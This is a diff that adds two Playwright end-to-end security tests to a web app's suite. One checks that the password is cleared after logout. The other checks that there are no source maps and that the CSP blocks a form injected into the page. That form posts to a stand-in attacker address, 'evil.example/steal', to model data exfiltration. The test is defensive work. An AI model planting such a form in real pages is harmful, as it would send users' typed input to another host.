@@ -105,3 +105,47 @@ test("a second tab gets a clear message instead of a broken database", async ({ 
   await second.goto(`${backoffice.url}/`);
   expect(await message).toBe("本应用已在另一个窗口中打开，请关闭其他窗口后重试。");
 });
+
+test("the password does not stay in the login form: after a logout one tap logs nobody in", async ({ page, gotoApp }) => {
+  await gotoApp();
+  await expect(page.locator("#loginScreen")).toBeVisible();
+  await logIn(page);
+  await expect(page.locator("#loginScreen")).toBeHidden();
+  await expect(page.locator("#password")).toHaveValue("");
+
+  await page.evaluate(() => window.__ferropad!.app.session.LogoutLogin());
+  await expect(page.locator("#loginScreen")).toBeVisible();
+  await expect(page.locator("#entno")).toHaveValue(DEMO.entno);
+  await expect(page.locator("#isname")).toHaveValue(DEMO.account);
+  await expect(page.locator("#password")).toHaveValue("");
+  const logins: string[] = [];
+  page.on("request", (r) => (r.url().includes("ac=login") ? logins.push(r.url()) : undefined));
+  await tap(page.locator("#btnLogin"));
+  await expect(page.getByText("用户密码必须填写.")).toBeVisible();
+  expect(logins).toEqual([]);
+});
+
+test("the shipped client has no source maps and its pages post forms only to their own origin", async ({ page, gotoApp, backoffice }) => {
+  await gotoApp();
+  const scripts = await page.locator("script[src]").evaluateAll((els) => els.map((e) => (e as HTMLScriptElement).src));
+  expect(scripts.length).toBeGreaterThan(0);
+  for (const src of scripts) {
+    expect(await (await fetch(src)).text()).not.toContain("sourceMappingURL");
+    expect((await fetch(`${src}.map`)).ok).toBe(false);
+  }
+  // A form that got into the page anyway cannot send what is typed into it to another host.
+  await page.route(/evil\.example/, (r) => r.abort());
+  const blocked = await page.evaluate(
+    () =>
+      new Promise<string>((resolve) => {
+        document.addEventListener("securitypolicyviolation", (e) => resolve(e.violatedDirective));
+        const f = document.createElement("form");
+        f.action = "http://evil.example/steal";
+        f.method = "post";
+        document.body.append(f);
+        f.submit();
+      }),
+  );
+  expect(blocked).toBe("form-action");
+  expect(page.url().startsWith(backoffice.url)).toBe(true);
+});
